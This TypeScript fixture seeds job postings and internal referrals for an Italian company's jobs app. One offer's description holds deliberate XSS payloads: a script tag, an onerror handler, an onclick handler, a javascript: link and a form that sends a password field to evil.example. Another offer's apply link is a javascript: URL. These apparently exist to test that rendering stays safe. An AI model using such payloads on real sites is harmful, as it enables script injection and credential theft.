// Internal job postings and referral offers of the jobs service. Dates are days before or after today,
// so the "last 7 / 30 days" filters always find offers.

export interface JobRef {
  /**
   * The key by which an offer points to an entry. Offers hold it as a plain string, so the
   * compiler does not notice an id that is missing from its list.
   */
  id: string;
  name: string;
}

/**
 * The rows below refer to these ids. Removing or renaming one that is in use makes jobRef return
 * undefined for the offers that carry it.
 */
export const jobBusinessUnits: JobRef[] = [
  { id: 'BU01', name: 'Digital' },
  { id: 'BU02', name: 'staff HR' },
  { id: 'BU03', name: 'Energia' },
  { id: 'BU04', name: 'Mercato' },
  { id: 'BU05', name: 'Infrastrutture e Reti' },
];

export const jobCompanies: JobRef[] = [
  { id: 'SOC01', name: 'Vyr S.p.A.' },
  { id: 'SOC02', name: 'Vyr Energia S.r.l.' },
  { id: 'SOC03', name: 'Vyr Servizi S.r.l.' },
  { id: 'SOC04', name: 'Vyr Digital Hub S.r.l.' },
];

export const jobOffices: JobRef[] = [
  { id: 'SED01', name: 'Roma' },
  { id: 'SED02', name: 'Milano' },
  { id: 'SED03', name: 'Torino' },
  { id: 'SED04', name: 'Napoli' },
  { id: 'SED05', name: 'Bologna' },
];

export const jobAreas: JobRef[] = [
  { id: 'AR01', name: 'Tecnologia e dati' },
  { id: 'AR02', name: 'Risorse umane' },
  { id: 'AR03', name: 'Amministrazione e finanza' },
  { id: 'AR04', name: 'Commerciale' },
  { id: 'AR05', name: 'Operations' },
];

/**
 * Handed out in turn by position in the offer list, so adding or removing a person here changes
 * the contact of many offers.
 */
const responsibles: JobRef[] = [
  { id: 'R001', name: 'Giulia Ferrari' },
  { id: 'R002', name: 'Marco Esposito' },
  { id: 'R003', name: 'Chiara Romano' },
  { id: 'R004', name: 'Alessandro Ricci' },
];

/**
 * JobOfferRecord has no family field; this one value is exported as jobFamily for use with
 * whichever offer is shown.
 */
const families = { id: 'FAM01', name: 'Professional' };
const subFamilies = { id: 'SFAM01', name: 'Specialist' };
/**
 * Assigned in rotation like the contacts, but over three entries instead of four, so the pairing
 * of contact and education repeats only after twelve offers.
 */
const educations: JobRef[] = [
  { id: 'IST01', name: 'Laurea magistrale' },
  { id: 'IST02', name: 'Laurea triennale' },
  { id: 'IST03', name: 'Diploma di scuola superiore' },
];

export type JobKind = 'JOB_POSTING' | 'INTERNAL_REFERRAL';

/**
 * The full form of an offer, made by record from a short row. Unit, company, offices, area,
 * contact and education are ids into the lists above, not names to display.
 */
export interface JobOfferRecord {
  code: string;
  kind: JobKind;
  title: string;
  /** Days before today it was published. */
  publishedDaysAgo: number;
  /** Days after today it closes. */
  closesInDays: number;
  businessUnit: string;
  company: string;
  office: string;
  /**
   * Further offices by id, without repeating the main one. Empty when the job has a single
   * location.
   */
  secondaryOffices: string[];
  area: string;
  responsible: string;
  education: string;
  fullTime: boolean;
  /** The description, as HTML. */
  description: string;
  /** The apply page: a path of the stand-in, or an address used as it is. */
  link: string;
}

/**
 * Puts the texts into the HTML as they are, without escaping, so a < or & in a title or list entry
 * becomes markup. join('') is needed because an array placed in a template string would print
 * commas between the list items.
 */
const description = (title: string, tasks: string[], profile: string[]) =>
  `<p>Cerchiamo una persona per il ruolo di <strong>${title}</strong>, da inserire nel team con un contratto a tempo indeterminato.</p>` +
  `<h2>Attività principali</h2><ul>${tasks.map((task) => `<li>${task}</li>`).join('')}</ul>` +
  `<h2>Requisiti</h2><ul>${profile.map((item) => `<li>${item}</li>`).join('')}</ul>` +
  '<p>Per saperne di più sul percorso di selezione visita la <a href="https://www.vyr.example/lavora-con-noi">pagina delle carriere</a> ' +
  'o scrivi a <a href="mailto:selezione@vyr.example">selezione@vyr.example</a>.</p>';

/**
 * Values are matched by position only. The two day counts are both numbers and the ids are all
 * strings, so swapping neighbours still compiles and yields a wrong offer.
 */
type Row = [
  code: string,
  title: string,
  publishedDaysAgo: number,
  closesInDays: number,
  businessUnit: string,
  company: string,
  office: string,
  secondaryOffices: string[],
  area: string,
];

/**
 * Order matters: a row's index decides its contact, education and working time, and index 23 is
 * overwritten in jobOffersSeed. Add new rows at the end, because one in the middle shifts
 * everything after it. Publication ranges from 1 to 50 days ago, so JP-010, JP-014 and JP-020 fall
 * outside a 30-day filter while eight rows are within 7 days.
 */
const jobRows: Row[] = [
  ['JP-001', 'Data analyst', 2, 28, 'BU01', 'SOC04', 'SED01', ['SED02', 'SED03'], 'AR01'],
  ['JP-002', 'Senior data analyst per il mercato libero', 5, 25, 'BU02', 'SOC01', 'SED02', [], 'AR01'],
  ['JP-003', 'Specialista relazioni sindacali', 3, 30, 'BU02', 'SOC01', 'SED01', ['SED04'], 'AR02'],
  ['JP-004', 'Sviluppatore mobile (iOS e Android)', 1, 40, 'BU01', 'SOC04', 'SED03', [], 'AR01'],
  ['JP-005', 'Ingegnere di rete media tensione', 12, 20, 'BU05', 'SOC02', 'SED05', ['SED01'], 'AR05'],
  ['JP-006', 'Controller di gestione', 18, 12, 'BU03', 'SOC02', 'SED02', [], 'AR03'],
  ['JP-007', 'Key account manager grandi clienti', 9, 21, 'BU04', 'SOC03', 'SED01', ['SED02'], 'AR04'],
  ['JP-008', 'HR business partner', 4, 26, 'BU02', 'SOC01', 'SED03', ['SED01', 'SED02', 'SED05'], 'AR02'],
  ['JP-009', 'Cloud architect', 25, 5, 'BU01', 'SOC04', 'SED02', [], 'AR01'],
  ['JP-010', 'Tecnico di manutenzione impianti fotovoltaici', 40, 15, 'BU03', 'SOC02', 'SED04', [], 'AR05'],
  ['JP-011', 'Specialista acquisti energia', 15, 30, 'BU03', 'SOC02', 'SED01', [], 'AR03'],
  ['JP-012', 'Product owner app clienti', 6, 24, 'BU01', 'SOC04', 'SED01', ['SED03'], 'AR01'],
  ['JP-013', 'Addetto/a amministrazione del personale', 22, 8, 'BU02', 'SOC03', 'SED05', [], 'AR02'],
  ['JP-014', 'Analista rischi di credito', 35, 10, 'BU04', 'SOC01', 'SED02', [], 'AR03'],
  ['JP-015', 'Responsabile cantieri rete elettrica', 8, 22, 'BU05', 'SOC02', 'SED03', ['SED02'], 'AR05'],
  ['JP-016', 'UX designer', 11, 19, 'BU01', 'SOC04', 'SED02', [], 'AR01'],
  ['JP-017', 'Specialista formazione e sviluppo', 27, 3, 'BU02', 'SOC01', 'SED01', [], 'AR02'],
  ['JP-018', 'Sales specialist soluzioni per la casa', 14, 16, 'BU04', 'SOC03', 'SED04', ['SED01'], 'AR04'],
  ['JP-019', 'Esperto/a sicurezza informatica', 3, 45, 'BU01', 'SOC01', 'SED01', ['SED02', 'SED03'], 'AR01'],
  ['JP-020', 'Tesoreria e finanza operativa', 50, 10, 'BU03', 'SOC01', 'SED02', [], 'AR03'],
  ['JP-021', 'Pianificatore/trice interventi sulla rete', 19, 11, 'BU05', 'SOC02', 'SED05', [], 'AR05'],
  ['JP-022', 'Customer experience analyst', 7, 23, 'BU04', 'SOC03', 'SED03', [], 'AR04'],
  [
    'JP-023',
    'Specialista comunicazione interna e relazioni con i dipendenti del gruppo, sedi territoriali del Nord e del Centro',
    10,
    20,
    'BU02',
    'SOC01',
    'SED02',
    ['SED01', 'SED03', 'SED04', 'SED05'],
    'AR02',
  ],
  ['JP-024', 'Energy manager', 29, 31, 'BU03', 'SOC02', 'SED01', [], 'AR05'],
  ['JP-025', 'Backend developer Java', 13, 17, 'BU01', 'SOC04', 'SED03', ['SED01'], 'AR01'],
];

/**
 * Here too the position feeds the derived fields. IR-007, at 33 days, is the one referral older
 * than 30 days.
 */
const referralRows: Row[] = [
  ['IR-001', 'Ingegnere/a elettrico/a junior', 2, 28, 'BU05', 'SOC02', 'SED01', [], 'AR05'],
  ['IR-002', 'Data engineer', 6, 30, 'BU01', 'SOC04', 'SED02', ['SED03'], 'AR01'],
  ['IR-003', 'Consulente commerciale business', 12, 18, 'BU04', 'SOC03', 'SED04', [], 'AR04'],
  ['IR-004', 'Tecnico/a di impianto', 20, 10, 'BU03', 'SOC02', 'SED03', ['SED01', 'SED05'], 'AR05'],
  ['IR-005', 'Recruiter', 4, 26, 'BU02', 'SOC01', 'SED01', [], 'AR02'],
  ['IR-006', 'Frontend developer React', 9, 21, 'BU01', 'SOC04', 'SED01', ['SED02'], 'AR01'],
  ['IR-007', 'Contabile generale', 33, 7, 'BU03', 'SOC01', 'SED02', [], 'AR03'],
  ['IR-008', 'Operatore/trice sala controllo rete', 15, 15, 'BU05', 'SOC02', 'SED05', [], 'AR05'],
];

/** The offer whose description is hostile markup: nothing of it may run in the app. */
export const hostileOfferCode = 'JP-HOSTILE';
/** The offer whose apply link is a script address. */
export const scriptLinkOfferCode = 'JP-021';

/**
 * The script, the image's error handler, the click handler and the link each write a different
 * word to window.__jobHostileRan, so its value names the route that ran; keep those words
 * distinct. The image source holds no picture data, so its error event fires without a network
 * request. The iframe and the form set no mark and have to be looked for in the rendered page.
 */
const hostileDescription =
  '<p>Descrizione della posizione di <b>test di sicurezza</b>.</p>' +
  '<script>window.__jobHostileRan = "script"</script>' +
  '<img src="data:," alt="" onerror="window.__jobHostileRan = \'onerror\'">' +
  '<iframe src="/stand-in/pagina-esterna" title="frame"></iframe>' +
  '<form action="https://evil.example/raccolta"><input name="password"></form>' +
  '<p onclick="window.__jobHostileRan = \'onclick\'">Requisiti: passione per la qualità.</p>' +
  '<p><a href="javascript:window.__jobHostileRan = \'link\'">Apri i dettagli</a></p>';

/**
 * Expands a row, deriving what it lacks from the index by remainders. JP-005 has index 4: 4 % 4 =
 * 0 gives R001, 4 % 3 = 1 gives IST02, and 4 % 5 = 4 makes it part-time, as every fifth offer is.
 * The same input gives the same offer each time, so results stay repeatable.
 */
function record(kind: JobKind, row: Row, index: number): JobOfferRecord {
  // The names must follow the order of Row, since destructuring goes by position.
  const [code, title, publishedDaysAgo, closesInDays, businessUnit, company, office, secondaryOffices, area] = row;
  return {
    code,
    kind,
    title,
    publishedDaysAgo,
    closesInDays,
    businessUnit,
    company,
    office,
    secondaryOffices,
    area,
    responsible: responsibles[index % responsibles.length].id,
    education: educations[index % educations.length].id,
    fullTime: index % 5 !== 4,
    description: description(
      title,
      ['Analizzare i bisogni dei colleghi e proporre soluzioni', 'Collaborare con i team di altre sedi', 'Seguire i progetti dalla pianificazione al rilascio'],
      ['Esperienza di almeno tre anni nel ruolo', 'Buona conoscenza della lingua inglese', 'Disponibilità a brevi trasferte'],
    ),
    link: code === scriptLinkOfferCode ? "javascript:alert('candidatura')" : `/stand-in/posizioni/${code}`,
  };
}

/**
 * Builds new records on each call, but secondaryOffices is the very array held in the row.
 * Changing that array in place would show up in later calls; replace it instead.
 */
export function jobOffersSeed(): JobOfferRecord[] {
  // The replacement below spreads the original record first, so it keeps what is not overridden:
  // 29 days since publication, 31 to closing, contact R004 and education IST03. As a result, the
  // code JP-024 does not occur in the list returned.
  const jobs = jobRows.map((row, index) => record('JOB_POSTING', row, index));
  // The hostile offer replaces the 24th posting, so there stay 25.
  jobs[23] = {
    ...jobs[23],
    code: hostileOfferCode,
    title: 'Specialista sicurezza dei contenuti',
    description: hostileDescription,
    link: `/stand-in/posizioni/${hostileOfferCode}`,
  };
  // Postings come first, then referrals: 25 + 8 = 33 offers. The + 1 starts the referrals one step
  // further in the rotation, so IR-001 gets R002 and IST02, and IR-004 is the part-time one.
  return [...jobs, ...referralRows.map((row, index) => record('INTERNAL_REFERRAL', row, index + 1))];
}

/**
 * The ! only quiets the compiler. An unknown id still returns undefined, and reading its name then
 * throws, so pass ids that exist in the given list.
 */
export const jobRef = (list: JobRef[], id: string): JobRef => list.find((item) => item.id === id)!;
/**
 * Gives access to a contact by id while the list itself stays private to the module.
 */
export const jobResponsible = (id: string): JobRef => jobRef(responsibles, id);
export const jobEducation = (id: string): JobRef => jobRef(educations, id);
export const jobFamily = families;
export const jobSubFamily = subFamilies;
